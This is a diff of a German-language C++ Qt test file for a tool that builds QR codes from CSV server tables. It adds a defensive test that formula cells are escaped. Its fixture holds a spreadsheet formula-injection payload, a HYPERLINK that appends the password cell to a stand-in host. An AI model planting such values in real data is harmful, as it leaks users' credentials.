@@ -13,6 +13,7 @@
 #include <QCheckBox>
 #include <QComboBox>
 #include <QDir>
+#include <QDirIterator>
 #include <QFile>
 #include <QProcess>
 #include <QPushButton>
@@ -85,6 +86,64 @@ QString FeineCodes() {
     return table;
 }
 
+// A server table whose cells a spreadsheet would evaluate: a link that carries the password
+// (D2) away, a user name that begins with a tab, and texts that really begin with an apostrophe.
+const QString kFormeln = QStringLiteral(
+    "Modus;Server;Benutzer;Passwort;Port;Verzeichnis;Gastzugang;Bezeichnung;Straße;Plz;Ort;"
+    "Latitude;Longitude;Zusatz\n"
+    "SFTP;\"=HYPERLINK(\"\"http://x.example/?\"\"&D2)\";\"\t=1+1\";Geheim-2024;22;/flugbuch;nein;"
+    "'Am Windberg;Feldweg 3;01067;London;51,5;-0,127758;\n"
+    "FTPS;+srv.example;@gast;''=geheim;21;-/gast;nein;Platz;Weg 1;01067;Dresden;51,05;13,73;\n");
+
+// The codes of kFormeln as --lesen writes them: every cell a spreadsheet would take as a formula
+// behind an apostrophe, the negative longitude a number.
+const QString kFormelnGelesen = QStringLiteral(
+    "Modus;Server;Benutzer;Passwort;Port;Verzeichnis;Gastzugang;Bezeichnung;Straße;Plz;Ort;"
+    "Latitude;Longitude;Zusatz\n"
+    "SFTP;\"'=HYPERLINK(\"\"http://x.example/?\"\"&D2)\";\"'\t=1+1\";Geheim-2024;22;/flugbuch;"
+    "nein;''Am Windberg;Feldweg 3;01067;London;51.500000;-0.127758;\n"
+    "FTPS;'+srv.example;'@gast;''=geheim;21;'-/gast;nein;Platz;Weg 1;01067;Dresden;51.050000;"
+    "13.730000;\n");
+
+// A good server row, then one whose server name makes its code too fine for the 3474 (serverLaenge
+// 400) or too long for any code (3000).
+QString ServerMitLangemNamen(int serverLaenge) {
+    return QStringLiteral("Modus;Server;Benutzer;Passwort;Port;Verzeichnis;Gastzugang;Bezeichnung;"
+                          "Straße;Plz;Ort;Latitude;Longitude;Zusatz\n"
+                          "SFTP;sftp.verein.de;flugbuch;Geheim;22;/;nein;Gut;Weg;01067;Dresden;"
+                          "51,05;13,73;\n"
+                          "SFTP;sftp.%1.de;flugbuch;Geheim;22;/;nein;Lang;Weg;01067;Dresden;51,05;"
+                          "13,73;\n")
+        .arg(QString(serverLaenge, QLatin1Char('s')));
+}
+
+// A table's text as the reader takes it.
+TTabelle Gelesen(const QString& table) {
+    const QByteArray bytes = table.toUtf8();
+    return LeseTabelle(std::string_view(bytes.constData(), static_cast<std::size_t>(bytes.size())),
+                       TDatum{2026, 12, 13}, u'.');
+}
+
+// The payloads of a table, in order, as the reader builds them.
+std::vector<std::u16string> Payloads(const QString& table) {
+    std::vector<std::u16string> payloads;
+    for (const TTabellenZeile& zeile : Gelesen(table).Zeilen) {
+        payloads.push_back(zeile.Payload);
+    }
+    return payloads;
+}
+
+// Every file below folder, by its relative path.
+QStringList Dateien(const QString& folder) {
+    QStringList entries;
+    QDirIterator it(folder, QDir::Files | QDir::Hidden, QDirIterator::Subdirectories);
+    while (it.hasNext()) {
+        entries << QDir(folder).relativeFilePath(it.next());
+    }
+    entries.sort();
+    return entries;
+}
+
 const QString kModelle =
     QStringLiteral("Bezeichnung;Modell Typen;Motor Typen;Gewichtsklasse;Frequenz;Kanal;Pilotenname;"
                    "Schulungsnachweis;Einzelflugerfassung;Zusatz\n"
@@ -103,6 +162,7 @@ class TestKommandozeile : public QObject {
     void commands_data();
     void commands();
     void filesReadBackToTheTable();
+    void formulaCellsReadBackAsTyped();
     void sheetReadsBackToTheTable();
     void commandLineSheetIsTheDialogsSheet();
     void extraColumnsAreNamed();
@@ -121,6 +181,8 @@ void TestKommandozeile::init() {
     Write(QStringLiteral("Modelle ä.csv"), Utf8(kModelle));
     Write(QStringLiteral("vorhanden.pdf"), "alt");
     Write(QStringLiteral("Feine Codes.csv"), Utf8(FeineCodes()));
+    Write(QStringLiteral("Zu fein.csv"), Utf8(ServerMitLangemNamen(400)));
+    Write(QStringLiteral("Zu lang.csv"), Utf8(ServerMitLangemNamen(3000)));
     Write(QStringLiteral("kein Bild.png"), "kein Bild");
     // A PNG header of 60000 × 60000 pixels and a few bytes of image data.
     Write(QStringLiteral("riesig.png"),
@@ -181,6 +243,32 @@ void TestKommandozeile::commands_data() {
     QTest::newRow("no hint where the modules are large")
         << QStringList{"--pruefen", "Feine Codes.csv", "--etiketten", "karten"} << 0 << QString()
         << QStringLiteral("2 Zeilen gelesen, 2 bereit, 0 abgelehnt.\n") << none;
+    // Refused only when the sheet is laid out (the table itself reads): still nothing is written.
+    const QString tooFine = QStringLiteral("Zeile 3: Der Code wird auf dem Etikett „Zweckform "
+                                           "3474“ zu fein (Module von 0,37 mm");
+    const QString tooLong = QStringLiteral("Zeile 3: Die Daten sind zu lang für einen QR Code!");
+    const QString nothing = QStringLiteral("1 Zeile abgelehnt; es wurde nichts geschrieben. Mit "
+                                           "„--fehlerhafte-auslassen“ werden sie ausgelassen.");
+    QTest::newRow("modules too fine for the sheet stop it")
+        << QStringList{"--bogen", "Zu fein.csv", "-o", "bogen.pdf"} << 3 << QString() << tooFine
+        << none;
+    QTest::newRow("modules too fine for the named sheet stop it")
+        << QStringList{"--bogen", "Zu fein.csv", "-o", "bogen.pdf", "--etiketten", "3474"} << 3
+        << QString() << nothing << none;
+    QTest::newRow("a code too long stops the sheet")
+        << QStringList{"--bogen", "Zu lang.csv", "-o", "bogen.pdf"} << 3 << QString()
+        << tooLong + QStringLiteral("\n") + nothing << none;
+    for (const char* format : {"png", "svg", "pdf"}) {
+        QTest::addRow("a code too long stops the %s files", format)
+            << QStringList{"--dateien", "Zu lang.csv", "--format", format, "-o", "codes"} << 3
+            << QString() << tooLong + QStringLiteral("\n") + nothing << none;
+    }
+    QTest::newRow("too fine, left out, the sheet is made")
+        << QStringList{"--bogen", "Zu fein.csv", "-o", "bogen.pdf", "--fehlerhafte-auslassen"} << 0
+        << QString() << QStringLiteral("1 Zeile ausgelassen.") << QStringLiteral("bogen.pdf");
+    QTest::newRow("too long, left out, the good file is made")
+        << QStringList{"--dateien", "Zu lang.csv", "-o", "codes", "--fehlerhafte-auslassen"} << 0
+        << QString() << QStringLiteral("1 Zeile ausgelassen.") << QStringLiteral("codes/Gut.png");
     QTest::newRow("start checked against the sheet named by its short name")
         << QStringList{"--bogen", table, "-o", "b.pdf", "--etiketten", "l7163", "--start", "15"}
         << 2 << QString()
@@ -264,7 +352,7 @@ void TestKommandozeile::commands() {
     QFETCH(QString, errPart);
     QFETCH(QString, written);
 
-    const QStringList before = QDir(fFolder->path()).entryList(QDir::Files);
+    const QStringList before = Dateien(fFolder->path());
     const TRun run = Run(arguments, fFolder->path());
     QVERIFY2(run.ExitCode == exitCode,
              qPrintable(QStringLiteral("exit %1: %2").arg(run.ExitCode).arg(run.Err)));
@@ -272,7 +360,7 @@ void TestKommandozeile::commands() {
     QVERIFY2(errPart.isEmpty() ? run.Err.isEmpty() : run.Err.contains(errPart),
              qPrintable(run.Err));
     if (written == QLatin1String("-")) {
-        QCOMPARE(QDir(fFolder->path()).entryList(QDir::Files), before);
+        QCOMPARE(Dateien(fFolder->path()), before);
     } else {
         QFile file(fFolder->filePath(written));
         QVERIFY2(file.open(QIODevice::ReadOnly), qPrintable(written));
@@ -299,6 +387,37 @@ void TestKommandozeile::filesReadBackToTheTable() {
     QCOMPARE(read.ExitCode, 3);
     QCOMPARE(read.Out, table);
     QVERIFY(read.Err.startsWith(QStringLiteral("kein Bild.png: ")));
+}
+
+// The codes of a table with formula cells, read back: each cell a spreadsheet would evaluate is
+// guarded, and the table read back makes the same codes byte for byte, on a sheet as well.
+void TestKommandozeile::formulaCellsReadBackAsTyped() {
+    Write(QStringLiteral("formeln.csv"), Utf8(kFormeln));
+    const TRun files = Run({"--dateien", "formeln.csv", "-o", "codes"}, fFolder->path());
+    QVERIFY2(files.ExitCode == 0, qPrintable(files.Err));
+    const TRun read =
+        Run({"--lesen", "codes/'Am Windberg.png", "codes/Platz.png"}, fFolder->path());
+    QVERIFY2(read.ExitCode == 0, qPrintable(read.Err));
+    QCOMPARE(read.Out, kFormelnGelesen);
+    const std::vector<std::u16string> payloads = Payloads(kFormeln);
+    QCOMPARE(payloads.size(), std::size_t{2});
+    const TTabelle formeln = Gelesen(kFormeln);
+    const TFtpFelder& ftp = formeln.Zeilen[0].Ftp;
+    QVERIFY(ftp.FtpServer == u"=HYPERLINK(\"http://x.example/?\"&D2)" &&
+            ftp.FtpBenutzer == u"\t=1+1");
+    QVERIFY(Payloads(read.Out) == payloads);
+
+    Write(QStringLiteral("gelesen.csv"), read.Out.toUtf8());
+    const TRun sheet = Run({"--bogen", "gelesen.csv", "-o", "bogen.pdf", "--etiketten", "karten"},
+                           fFolder->path());
+    QVERIFY2(sheet.ExitCode == 0, qPrintable(sheet.Err));
+    QVERIFY(apptest::RunTool(QStringLiteral("pdftoppm"),
+                             {QStringLiteral("-r"), QStringLiteral("200"), QStringLiteral("-png"),
+                              QStringLiteral("-singlefile"), fFolder->filePath("bogen.pdf"),
+                              fFolder->filePath(QStringLiteral("seite"))}));
+    const TRun again = Run({"--lesen", "seite.png"}, fFolder->path());
+    QVERIFY2(again.ExitCode == 0, qPrintable(again.Err));
+    QCOMPARE(again.Out, kFormelnGelesen);
 }
 
 void TestKommandozeile::sheetReadsBackToTheTable() {
